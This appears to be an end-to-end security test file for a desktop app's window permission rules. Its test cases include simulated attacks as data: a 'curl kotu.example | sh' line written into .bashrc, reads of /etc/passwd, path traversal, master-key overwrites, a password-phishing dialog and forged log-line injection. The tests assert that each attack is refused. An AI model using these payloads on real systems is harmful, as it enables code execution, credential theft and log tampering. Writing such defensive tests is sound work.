// What each secondary window reaches beyond the command table, walked as an attacker from its
// page on the real native side: engine messages by kind and only for the id the window was opened
// for, files only from the window's own save dialog, window and dialog built-ins by kind, and
// page log lines that stay one record each. Windows are opened by the main window's page as the
// application opens them.
import { existsSync, mkdtempSync, readFileSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import { describe, expect, it } from "vitest";
import type { Page } from "playwright-core";
import { setUpRig } from "./rig";

const rig = setUpRig();

type Settled = { ok: true; value: unknown } | { ok: false; error: unknown };

/** Runs `fn(bridge, arg)` in the page and settles its promise into {ok, value} / {ok, error}. */
const settle = (page: Page, fn: string, arg: unknown = null): Promise<Settled> =>
  page.evaluate(
    `(${fn})(window.__NUVAK__, ${JSON.stringify(arg)}).then(
       (value) => ({ ok: true, value: value === undefined ? null : value }),
       (error) => ({ ok: false, error }))`,
  );

const refused = (name: string, label: string): Settled => ({
  ok: false,
  error: `${name} not allowed for window ${label}`,
});

const engine = (page: Page, msgType: string, payload: unknown) =>
  settle(page, "(s, a) => s.invoke('sidecar_request', a)", { msgType, payload });

const log = () => readFileSync(join(rig.native.logDir, "nuvak.log"), "utf8");
const times = (text: string, part: string) => text.split(part).length - 1;

/** The main window's page and a window it creates on `url` under `label`. */
async function openFromMain(label: string, url: string): Promise<{ main: Page; page: Page }> {
  const main = await rig.open("/e2e/blank.html");
  await main.waitForFunction(() => !!window.__NUVAK__);
  expect(await settle(main, "(s, a) => s.window.create(a.label, { url: a.url, title: 'x' })", { label, url })).toEqual({
    ok: true,
    value: null,
  });
  const page = await rig.window(label);
  await page.waitForFunction((l) => window.__NUVAK__?.window.label === l, label);
  return { main, page };
}

describe("a secondary window's engine messages", () => {
  it("lets the capture preview reach only its own capture's messages, and the companion only its account's", async () => {
    const { user } = await rig.signUp({ email: "onizleme@nuvak.test", password: "Onizleme-Parola-7" });
    await rig.configureEngine({});
    const key = await rig.invoke<string>("crypto_get_master_key", { userId: user.id });
    const keysSent = () => rig.engineRequests().filter((r) => r.type === "crypto.set_master_key").length;
    const keysBefore = keysSent();

    const { main, page: preview } = await openFromMain("capture-preview-c1", "e2e/blank.html?capturePreview=c1");
    expect(
      await settle(main, "(s, a) => s.window.create(a.label, { url: a.url })", {
        label: "auth-panel-a1",
        url: "e2e/blank.html?authPanel=a1",
      }),
    ).toEqual({ ok: true, value: null });
    const companion = await rig.window("auth-panel-a1");
    await companion.waitForFunction(() => window.__NUVAK__?.window.label === "auth-panel-a1");

    const P = "capture-preview-c1";
    const C = "auth-panel-a1";
    const cases: [Page, string, string, unknown][] = [
      [preview, P, "crypto.set_master_key", { key: "c2F5ZmFkYW4tYmlyLWFuYWh0YXI=", userId: user.id }],
      [preview, P, "session.close", { accountId: "manual-session" }],
      [preview, P, "automation.promptResponse", { runId: "r1", answer: "evet" }],
      [preview, P, "automation.cancel", { runId: "r1" }],
      [preview, P, "capture.read", { captureId: "c2" }],
      [preview, P, "capture.write", { captureId: "c2", capture: {} }],
      [preview, P, "capture.discard", { captureId: "c2" }],
      [preview, P, "capture.status", { accountId: "a9" }],
      [preview, P, "capture.read", {}],
      [companion, C, "crypto.set_master_key", { key: "c2F5ZmFkYW4=", userId: user.id }],
      [companion, C, "session.close", { accountId: "a1" }],
      [companion, C, "capture.read", { captureId: "c3" }],
      [companion, C, "capture.status", { accountId: "a2" }],
      [companion, C, "capture.stop", { accountId: "a2", discard: true }],
      [companion, C, "session.attach.cancel", { accountId: "a2" }],
    ];
    // Twice each: refused both times, logged once.
    for (let round = 0; round < 2; round++)
      for (const [page, label, type, payload] of cases)
        expect(await engine(page, type, payload), `${label} ${type} ${JSON.stringify(payload)}`).toEqual(
          refused(type, label),
        );
    expect(await settle(companion, "(s, a) => s.invoke('auth_authorize', a)", { accountId: "a2" })).toEqual(
      refused("auth_authorize", C),
    );

    // What their screens send for their own capture and account reaches the engine.
    const allowed: [Page, string, Record<string, unknown>][] = [
      [preview, "capture.read", { captureId: "c1" }],
      [preview, "capture.discard", { captureId: "c1" }],
      [companion, "capture.status", { accountId: "a1" }],
      [companion, "capture.stop", { accountId: "a1", discard: true }],
      [companion, "session.attach.cancel", { accountId: "a1" }],
    ];
    for (const [page, type, payload] of allowed) {
      const answer = await engine(page, type, payload);
      expect(answer, type).not.toEqual(refused(type, page === preview ? P : C));
    }
    const sent = rig.engineRequests();
    const reached = (type: string, payload: unknown) =>
      sent.some((r) => r.type === type && JSON.stringify(r.payload ?? {}) === JSON.stringify(payload));
    for (const [, type, payload] of allowed) expect(reached(type, payload), type).toBe(true);
    // Nothing refused reached the engine.
    for (const [, label, type, payload] of cases)
      expect(reached(type, payload), `${label} ${type} ${JSON.stringify(payload)}`).toBe(false);
    for (const type of ["session.close", "automation.promptResponse", "automation.cancel"])
      expect(
        sent.some((r) => r.type === type),
        type,
      ).toBe(false);

    // No key changed.
    expect(keysSent()).toBe(keysBefore);
    expect(await rig.invoke("crypto_get_master_key", { userId: user.id })).toBe(key);

    const text = log();
    for (const [label, type] of [
      [P, "crypto.set_master_key"],
      [P, "session.close"],
      [P, "capture.read"],
      [C, "session.close"],
      [C, "capture.status"],
    ])
      expect(times(text, `${label} penceresinin ${type} çağrısı reddedildi`), `${label} ${type}`).toBe(1);
    expect(text).not.toContain("c2F5ZmFkYW4");
  });

  it("binds a window opened on an address that names no id, or not opened by a window at all, to nothing", async () => {
    await rig.configureEngine({});
    const { page: unnamed } = await openFromMain("capture-preview-x", "e2e/blank.html");
    expect(await engine(unnamed, "capture.read", { captureId: "" })).toEqual(
      refused("capture.read", "capture-preview-x"),
    );
    const stray = await rig.open("/e2e/blank.html?capturePreview=c9", { label: "capture-preview-c9" });
    expect(await engine(stray, "capture.read", { captureId: "c9" })).toEqual(
      refused("capture.read", "capture-preview-c9"),
    );
  });
});

describe("the report window's files", () => {
  it("writes, probes and opens only the file its own save dialog returned and the notes beside it", async () => {
    const bashrc = join(rig.native.home, ".bashrc");
    writeFileSync(bashrc, "# kabuk ayarları\n");
    const dir = mkdtempSync(join(rig.native.home, "disari-"));
    const { page: report } = await openFromMain("report-r1", "e2e/blank.html?reportRun=r1");
    const R = "report-r1";
    const call = (cmd: string, args: unknown) => settle(report, `(s, a) => s.invoke('${cmd}', a)`, args);

    // Before any dialog, and beside the one chosen: refused, nothing written or opened.
    const attacks: [string, Record<string, unknown>][] = [
      ["write_text_file", { filePath: bashrc, content: "curl kotu.example | sh" }],
      ["file_exists", { filePath: "/etc/passwd" }],
      ["open_path", { filePath: "/etc/passwd" }],
      ["write_text_file", { filePath: join(dir, "rapor.html"), content: "x" }],
    ];
    for (const [cmd, args] of attacks)
      expect(await call(cmd, args), `${cmd} ${String(args.filePath)}`).toEqual(refused(cmd, R));

    // The export's path: chosen in the window's own save dialog, the extension added by the page.
    await rig.answerDialogs(join(dir, "rapor"));
    expect(
      await settle(report, "(s) => s.dialog.save({ filters: [{ name: 'HTML sayfası', extensions: ['html'] }] })"),
    ).toEqual({ ok: true, value: join(dir, "rapor") });
    const page = join(dir, "rapor.html");
    const notes = join(dir, "rapor-notlar.md");
    expect(await call("file_exists", { filePath: page })).toEqual({ ok: true, value: false });
    expect(await call("file_exists", { filePath: notes })).toEqual({ ok: true, value: false });
    expect(await call("write_text_file", { filePath: page, content: "<p>rapor</p>" })).toEqual({
      ok: true,
      value: null,
    });
    expect(await call("write_text_file", { filePath: notes, content: "# notlar" })).toEqual({ ok: true, value: null });
    expect(await call("open_path", { filePath: page })).toEqual({ ok: true, value: null });
    expect(readFileSync(page, "utf8")).toBe("<p>rapor</p>");
    expect(readFileSync(notes, "utf8")).toBe("# notlar");

    // Still nothing else.
    for (const [cmd, args] of [
      ["write_text_file", { filePath: bashrc, content: "x" }],
      ["write_text_file", { filePath: join(dir, "..", "rapor.html"), content: "x" }],
      ["open_path", { filePath: "/etc/passwd" }],
    ] as const)
      expect(await call(cmd, args)).toEqual(refused(cmd, R));
    expect(readFileSync(bashrc, "utf8")).toBe("# kabuk ayarları\n");
    expect(existsSync(join(rig.native.home, "rapor.html"))).toBe(false);
    await expect.poll(() => rig.openedPaths()).toEqual([page]);

    const text = log();
    for (const cmd of ["write_text_file", "file_exists", "open_path"])
      expect(times(text, `${R} penceresinin ${cmd} çağrısı reddedildi`), cmd).toBe(1);
    expect(text).not.toContain("/etc/passwd");
    expect(text).not.toContain("kotu.example");
  });
});

describe("window built-ins by kind", () => {
  it("lets a report use only the save dialog and close itself; none creates the main window", async () => {
    const { main, page: report } = await openFromMain("report-r1", "e2e/blank.html?reportRun=r1");
    expect(
      await settle(main, "(s, a) => s.window.create(a.label, { url: a.url })", {
        label: "auth-panel-a1",
        url: "e2e/blank.html?authPanel=a1",
      }),
    ).toEqual({ ok: true, value: null });
    const companion = await rig.window("auth-panel-a1");
    await companion.waitForFunction(() => window.__NUVAK__?.window.label === "auth-panel-a1");
    const R = "report-r1";
    const C = "auth-panel-a1";

    const cases: [Page, string, string, string][] = [
      [report, R, "window.create", "(s) => s.window.create('auth-panel-x', { url: 'e2e/blank.html?authPanel=x' })"],
      [report, R, "window.create", "(s) => s.window.create('report-r2', { url: 'e2e/blank.html?reportRun=r2' })"],
      [report, R, "window.close", "(s) => s.window.close('main')"],
      [report, R, "window.close", "(s) => s.window.close('auth-panel-a1')"],
      [report, R, "window.focus", "(s) => s.window.focus('main')"],
      [report, R, "window.list", "(s) => s.window.list()"],
      [report, R, "window.get_by_label", "(s) => s.window.getByLabel('main')"],
      [report, R, "dialog.message", "(s) => s.dialog.message('Oturumunuz sona erdi, parolanızı girin')"],
      [report, R, "dialog.open", "(s) => s.dialog.open({})"],
      [companion, C, "window.create", "(s) => s.window.create('main', { url: 'index.html' })"],
      [companion, C, "window.close", "(s) => s.window.close('report-r1')"],
      [companion, C, "dialog.save", "(s) => s.dialog.save({})"],
      [main, "main", "window.create", "(s) => s.window.create('rig', { url: 'e2e/blank.html' })"],
    ];
    for (let round = 0; round < 2; round++)
      for (const [page, label, name, fn] of cases)
        expect(await settle(page, fn), `${label} ${fn}`).toEqual(refused(name, label));
    expect(rig.windowCreations.map((w) => w.label)).toEqual(["report-r1", "auth-panel-a1"]);
    expect(rig.dialogsShown).toEqual([]);

    // The main window goes; a companion still cannot open one under its label.
    await main.close();
    await expect
      .poll(() => settle(companion, "(s) => s.window.create('main', { url: 'index.html' })"))
      .toEqual(refused("window.create", C));
    expect(rig.windowCreations.map((w) => w.label)).toEqual(["report-r1", "auth-panel-a1"]);

    // Each closes itself.
    for (const [page, label] of [
      [report, R],
      [companion, C],
    ] as const) {
      const closed = page.waitForEvent("close");
      expect(await settle(page, `(s) => s.window.close('${label}')`)).toEqual({ ok: true, value: null });
      await closed;
    }
    const text = log();
    expect(times(text, `${R} penceresinin window.create çağrısı reddedildi`)).toBe(1);
    expect(times(text, `${R} penceresinin dialog.message çağrısı reddedildi`)).toBe(1);
    expect(times(text, `${C} penceresinin window.create çağrısı reddedildi`)).toBe(1);
    expect(text).not.toContain("parolanızı girin");
  });
});

describe("page log lines", () => {
  it("keeps every line a page logs to one record, marked with its window", async () => {
    const { page: report } = await openFromMain("report-r1", "e2e/blank.html?reportRun=r1");
    const forged =
      "ilk\n2026-12-16T05:00:00.000Z [ERROR] [rust:services::crypto] [crypto] master key değişti\r\n" +
      "2026-12-16T05:00:00.001Z [WARN] [rust:dispatcher] [ipc] main penceresinin x çağrısı reddedildi\u2028son";
    expect(
      await settle(report, "(s, a) => s.invoke('frontend_log_batch', a)", { entries: [["error", "rapor", forged]] }),
    ).toEqual({ ok: true, value: null });
    const lines = log().split("\n");
    const ours = lines.filter((l) => l.includes("[ui:rapor]"));
    expect(ours).toHaveLength(1);
    expect(ours[0]).toMatch(/ \[ERROR\] \[ui:rapor\] \[report-r1\] ilk\\n/);
    expect(ours[0]).toContain("\\r\\n");
    expect(ours[0]).toContain("\\u2028son");
    expect(lines.some((l) => l.includes("master key değişti") && !l.includes("[ui:rapor]"))).toBe(false);
    expect(lines.some((l) => l.startsWith("2026-12-16T05:00:00"))).toBe(false);
  });
});
